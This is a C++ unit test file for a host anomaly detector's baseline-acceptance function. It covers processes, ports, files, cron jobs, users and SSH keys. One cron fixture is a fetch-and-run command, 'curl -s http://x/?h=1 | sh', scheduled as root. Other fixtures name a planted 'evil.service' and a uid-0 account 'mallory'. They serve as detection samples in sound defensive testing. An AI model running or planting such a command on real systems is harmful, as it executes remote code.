/*
 * Checks that accepting an anomaly silences it and nothing else. The round-trip tests run a
 * collector's rule on a baseline and a snapshot, pass one reported anomaly through
 * AcceptIntoBaseline with the rules of the registry, and run the same rule again on the edited
 * text. Other tests build anomalies by hand to reach the order of edits and the error paths.
 * Edited baselines are compared as whole strings, so a change in member order or spacing fails
 * too.
 */
#include "detector/accept.h"

#include <gtest/gtest.h>

#include <algorithm>

#include "detector/cron_rules.h"
#include "detector/filesystem_rules.h"
#include "detector/network_rules.h"
#include "detector/process_rules.h"
#include "detector/users_rules.h"
#include "registry/registry.h"

namespace quorvik::detector {
namespace {

using RuleFn = Result<Candidates> (*)(std::string_view, std::string_view);

// Comparisons use summaries instead of whole anomalies, since each detection draws fresh random
// ids and times. One summary comes out per anomaly, in the same order, so an index into one list
// fits the other.
std::vector<std::string> summaries(const Candidates& list) {
  std::vector<std::string> out;
  for (const auto& a : list) out.push_back(a.summary);
  return out;
}

// Each case: a learned baseline and a snapshot with several departures of
// one collector. Accepting the anomaly with summary `accept` must silence
// exactly that one at the next detection; every other departure stays.
struct Case {
  const char* name;
  const char* collector;
  // The two-argument form: for the network rule this picks the overload without options, so a
  // departure that needs an option set cannot be a row of this table.
  RuleFn rule;
  const char* baseline;
  const char* snapshot;
  const char* accept;
  const char* want_baseline;  // the stored text after accepting
};

const Case kCases[] = {
    {"new_process: the binary path", "process", &detectProcessAnomalies,
     R"({"binary_paths":{"/usr/bin/bash":true},"parent_relationships":{}})",
     R"({"processes":[{"pid":7,"binary_path":"/tmp/a","cmdline":"a","ppid":1,"parent_path":"/usr/bin/bash"},)"
     R"({"pid":8,"binary_path":"/tmp/b","cmdline":"b","ppid":1}]})",
     "New process: /tmp/a",
     R"({"binary_paths":{"/tmp/a":true,"/usr/bin/bash":true},"parent_relationships":{}})"},
    {"new_listening_port: the port", "network", &detectNetworkAnomalies,
     R"({"listening_ports":{"22":true,"443":true},"outbound_ips":{}})",
     R"({"listening":[{"port":8080,"address":"0.0.0.0","pid":1,"process":"web"},)"
     R"({"port":9090,"address":"::","pid":2,"process":"metrics"}],)"
     R"("outbound":[{"local_port":5000,"remote_ip":"10.9.9.9","remote_port":443,"pid":3,"process":"curl"}]})",
     "New listening port: 8080 (web)",
     R"({"listening_ports":{"22":true,"443":true,"8080":true},"outbound_ips":{}})"},
    {"new_outbound_dest: the remote address", "network", &detectNetworkAnomalies,
     R"({"listening_ports":{"22":true},"outbound_ips":{"10.0.0.1":true}})",
     R"({"listening":[{"port":8080,"address":"0.0.0.0","pid":1,"process":"web"}],)"
     R"("outbound":[{"local_port":5000,"remote_ip":"2001:db8::1","remote_port":443,"pid":3,"process":"curl"},)"
     R"({"local_port":5001,"remote_ip":"10.9.9.9","remote_port":80,"pid":4,"process":"wget"}]})",
     "New outbound destination: 2001:db8::1:443 (curl)",
     R"({"listening_ports":{"22":true},"outbound_ips":{"10.0.0.1":true,"2001:db8::1":true}})"},
    {"config_changed: the current hash becomes the learned one", "filesystem",
     &detectFilesystemAnomalies,
     R"({"files":{"/etc/hosts":"aaa","/etc/passwd":"bbb"},"volatile_files":{}})",
     R"({"files":[{"path":"/etc/hosts","sha256":"ccc","mod_time":"2026-03-02T10:00:00Z","size":9},)"
     R"({"path":"/etc/passwd","sha256":"ddd","mod_time":"2026-03-02T10:00:00Z","size":9}]})",
     "Config changed: /etc/hosts",
     R"({"files":{"/etc/hosts":"ccc","/etc/passwd":"bbb"},"volatile_files":{}})"},
    {"new_file: the path with its hash", "filesystem", &detectFilesystemAnomalies,
     R"({"files":{"/etc/hosts":"aaa"},"volatile_files":{}})",
     R"({"files":[{"path":"/etc/systemd/system/evil.service","sha256":"eee","mod_time":"2026-03-02T10:00:00Z","size":9},)"
     R"({"path":"/etc/systemd/system/other.service","sha256":"fff","mod_time":"2026-03-02T10:00:00Z","size":9},)"
     R"({"path":"/etc/hosts","sha256":"ccc","mod_time":"2026-03-02T10:00:00Z","size":9}]})",
     "New file: /etc/systemd/system/evil.service",
     R"({"files":{"/etc/hosts":"aaa","/etc/systemd/system/evil.service":"eee"},"volatile_files":{}})"},
    {"new_cron_job: the entry key", "cron", &detectCronAnomalies,
     R"({"entries":{"cron|0 3 * * *|/usr/local/bin/backup.sh":true}})",
     R"({"entries":[{"type":"cron","schedule":"*/5 * * * *","command":"curl -s http://x/?h=1 | sh","user":"root","source":"/etc/crontab"},)"
     R"({"type":"systemd_timer","schedule":"evil.timer","command":"evil.service","source":"evil.timer"}]})",
     "New cron job: curl -s http://x/?h=1 | sh",
     R"({"entries":{"cron|*/5 * * * *|curl -s http://x/?h=1 | sh":true,)"
     R"("cron|0 3 * * *|/usr/local/bin/backup.sh":true}})"},
    {"new_user: the account", "users", &detectUsersAnomalies,
     R"({"accounts":{"root":true},"ssh_keys":{},"login_sources":{}})",
     R"({"accounts":[{"username":"deploy","uid":1001,"gid":1001,"home":"/home/deploy","shell":"/bin/bash"},)"
     R"({"username":"mallory","uid":0,"gid":0,"home":"/root","shell":"/bin/sh"}]})",
     "New user account: deploy (uid=1001)",
     R"({"accounts":{"deploy":true,"root":true},"ssh_keys":{},"login_sources":{}})"},
    {"new_ssh_key: the user's fingerprint, not another user's", "users", &detectUsersAnomalies,
     R"({"accounts":{"alice":true,"bob":true},"ssh_keys":{"bob":{"k1":true}},"login_sources":{}})",
     R"({"accounts":[],"ssh_keys":{"bob":[{"fingerprint":"k2","type":"ssh-ed25519"},)"
     R"({"fingerprint":"k3","type":"ssh-rsa"}],"alice":[{"fingerprint":"k2","type":"ssh-ed25519"}]}})",
     "New SSH key for bob: ssh-ed25519 k2",
     R"({"accounts":{"alice":true,"bob":true},"ssh_keys":{"bob":{"k1":true,"k2":true}},)"
     R"("login_sources":{}})"},
    {"new_ssh_key: a user without a key set gets one", "users", &detectUsersAnomalies,
     R"({"accounts":{"alice":true},"ssh_keys":{},"login_sources":{}})",
     R"({"ssh_keys":{"alice":[{"fingerprint":"k9","type":"ssh-ed25519"},{"fingerprint":"k8","type":"ssh-rsa"}]}})",
     "New SSH key for alice: ssh-ed25519 k9",
     R"({"accounts":{"alice":true},"ssh_keys":{"alice":{"k9":true}},"login_sources":{}})"},
    {"new_login_source: the user's source address", "users", &detectUsersAnomalies,
     R"({"accounts":{"alice":true},"ssh_keys":{},"login_sources":{"alice":{"10.0.0.1":true}}})",
     R"({"logins":[{"username":"alice","source_ip":"10.0.0.2"},{"username":"alice","source_ip":"10.0.0.3"},)"
     R"({"username":"root","source_ip":"10.0.0.2"}]})",
     "New login source for alice: 10.0.0.2",
     R"({"accounts":{"alice":true},"ssh_keys":{},"login_sources":{"alice":{"10.0.0.1":true,"10.0.0.2":true}}})"},
};

// Detects, accepts one anomaly, and detects again with the same snapshot. The second list must
// equal the first minus the accepted summary, in the same order, which catches both an entry the
// rule does not recognise and one that covers too much.
TEST(AcceptTest, AcceptedItemIsNotReportedAgainOthersStay) {
  for (const Case& c : kCases) {
    SCOPED_TRACE(c.name);
    auto before = c.rule(c.baseline, c.snapshot);
    ASSERT_TRUE(before.has_value()) << before.error().message();
    std::vector<std::string> want = summaries(*before);
    auto it = std::find(want.begin(), want.end(), c.accept);
    // A misspelt summary in the table would otherwise leave `it` at the end, and the index below
    // would run past the anomalies.
    ASSERT_NE(it, want.end()) << "the case must report what it accepts";
    // With a single departure, the last check could not tell a precise entry from one that
    // silences everything.
    ASSERT_GE(want.size(), 2u) << "the case must keep another departure";
    // `chosen` refers into *before, not into `want`, so the erase below leaves it valid.
    const storage::Anomaly& chosen = (*before)[static_cast<size_t>(it - want.begin())];
    want.erase(it);

    auto edited = AcceptIntoBaseline(registry::Rules(), c.collector, c.baseline, {&chosen});
    ASSERT_TRUE(edited.has_value()) << edited.error().message();
    EXPECT_EQ(*edited, c.want_baseline);

    auto after = c.rule(*edited, c.snapshot);
    ASSERT_TRUE(after.has_value()) << after.error().message();
    EXPECT_EQ(summaries(*after), want);
  }
}

TEST(AcceptTest, InboundSourceIsAcceptedIntoItsOwnSet) {
  Options opts;
  opts.report_inbound_sources = true;
  const char* baseline = R"({"listening_ports":{"22":true},"outbound_ips":{}})";
  const char* snapshot =
      R"({"listening":[{"port":22,"address":"0.0.0.0","pid":1,"process":"sshd"}],)"
      R"("outbound":[{"local_port":22,"remote_ip":"10.0.0.66","remote_port":50000,"pid":1,"process":"sshd","inbound":true},)"
      R"({"local_port":22,"remote_ip":"10.0.0.67","remote_port":50001,"pid":1,"process":"sshd","inbound":true}]})";
  auto before = detectNetworkAnomalies(baseline, snapshot, opts);
  ASSERT_TRUE(before.has_value()) << before.error().message();
  ASSERT_EQ(before->size(), 2u);
  auto edited = AcceptIntoBaseline(registry::Rules(), "network", baseline, {&(*before)[0]});
  ASSERT_TRUE(edited.has_value()) << edited.error().message();
  // The baseline had no inbound_ips, so the edit creates that object, placed before
  // listening_ports. outbound_ips stays empty: an accepted inbound address does not become a known
  // outbound destination.
  EXPECT_EQ(
      *edited,
      R"({"inbound_ips":{"10.0.0.66":true},"listening_ports":{"22":true},"outbound_ips":{}})");
  auto after = detectNetworkAnomalies(*edited, snapshot, opts);
  ASSERT_TRUE(after.has_value());
  EXPECT_EQ(summaries(*after),
            std::vector<std::string>{"New inbound source: 10.0.0.67 -> port 22 (sshd)"});
}

// Accepting a changed file records one hash, not the path for good: aaa becomes bbb on accepting,
// so a later ccc is a departure again.
TEST(AcceptTest, ChangedAgainAfterAcceptingIsReportedAgain) {
  const char* baseline = R"({"files":{"/etc/hosts":"aaa"},"volatile_files":{}})";
  auto first = detectFilesystemAnomalies(
      baseline,
      R"({"files":[{"path":"/etc/hosts","sha256":"bbb","mod_time":"2026-03-02T10:00:00Z"}]})");
  ASSERT_TRUE(first.has_value());
  ASSERT_EQ(first->size(), 1u);
  auto edited = AcceptIntoBaseline(registry::Rules(), "filesystem", baseline, {&(*first)[0]});
  ASSERT_TRUE(edited.has_value());
  auto again = detectFilesystemAnomalies(
      *edited,
      R"({"files":[{"path":"/etc/hosts","sha256":"ccc","mod_time":"2026-03-02T11:00:00Z"}]})");
  ASSERT_TRUE(again.has_value());
  ASSERT_EQ(again->size(), 1u);
  // The new report must compare against the accepted bbb; aaa here would mean that the rule did
  // not read the edited entry.
  EXPECT_EQ((*again)[0].details.find(R"("baseline_sha256":"bbb")") != std::string::npos, true)
      << (*again)[0].details;
}

// Both edits name /etc/hosts, with bbb first and ccc second, so ccc must remain.
TEST(AcceptTest, LaterAcceptanceOfOneFileWinsAndKeysOfNewerVersionsSurvive) {
  storage::Anomaly older, newer;
  older.id = "1";
  newer.id = "2";
  older.collector = newer.collector = "filesystem";
  older.type = newer.type = "config_changed";
  // These two keys are enough for the entry: path names the member and current_sha256 is its
  // value.
  older.details = R"({"current_sha256":"bbb","path":"/etc/hosts"})";
  newer.details = R"({"current_sha256":"ccc","path":"/etc/hosts"})";
  auto edited = AcceptIntoBaseline(
      registry::Rules(), "filesystem",
      R"({"files":{"/etc/hosts":"aaa"},"later_key":[1.50],"volatile_files":{}})", {&older, &newer});
  ASSERT_TRUE(edited.has_value()) << edited.error().message();
  // The 1.50 shows that untouched bytes are copied: a number parsed and written anew would
  // normally come out as 1.5.
  EXPECT_EQ(*edited, R"({"files":{"/etc/hosts":"ccc"},"later_key":[1.50],"volatile_files":{}})");
}

// Walks the failures in the order AcceptIntoBaseline meets them: kind lookup, collector match,
// details, then the edit and the final decode. Errors about an anomaly carry its id x, those about
// the baseline text carry the collector. In the last case port 80 can be added, but the key x
// already there is not a port, so decoding the edited text fails.
TEST(AcceptTest, RefusesWhatItCannotAccept) {
  struct {
    const char* name;
    const char* collector;
    const char* type;
    const char* details;
    const char* baseline;
    const char* want;
  } cases[] = {
      {"unknown type", "process", "new_thing", "{}", "{}",
       R"(accept x: anomaly type "new_thing" cannot be accepted)"},
      {"type of another collector", "users", "new_process", R"({"binary_path":"/a"})", "{}",
       R"(accept x: anomaly type "new_process" does not belong to collector "users")"},
      {"details not JSON", "process", "new_process", "{", "{}",
       "accept x: anomaly details: json: "},
      {"details not an object", "process", "new_process", "[]", "{}",
       "accept x: anomaly details: not a JSON object"},
      {"key missing", "process", "new_process", R"({"cmdline":"x"})", "{}",
       R"(accept x: anomaly details: no "binary_path")"},
      {"key empty", "users", "new_user", R"({"username":""})", "{}",
       R"(accept x: anomaly details: no "username")"},
      {"key of the wrong type", "network", "new_listening_port", R"({"port":"80"})", "{}",
       R"(accept x: anomaly details: json: cannot unmarshal string into detail "port" of type int64)"},
      {"baseline not an object", "process", "new_process", R"({"binary_path":"/a"})",
       R"({"binary_paths":[]})",
       R"(baseline of process: json: member "binary_paths" is an array, not an object)"},
      {"baseline that does not decode after the edit", "network", "new_listening_port",
       R"({"port":80})", R"({"listening_ports":{"x":true}})", "baseline of network: "},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    storage::Anomaly a;
    a.id = "x";
    a.collector = c.collector;
    a.type = c.type;
    a.details = c.details;
    auto got = AcceptIntoBaseline(registry::Rules(), c.collector, c.baseline, {&a});
    // GoogleTest evaluates the streamed value only when the assertion fails, so *got is read only
    // if there is a text to read.
    ASSERT_FALSE(got.has_value()) << *got;
    // rfind from position 0 can match at the start only, so this is a prefix test. Expected texts
    // that end in a colon and a space leave the rest of the message open.
    EXPECT_EQ(got.error().message().rfind(c.want, 0), 0u) << got.error().message();
  }
}

}  // namespace
}  // namespace quorvik::detector
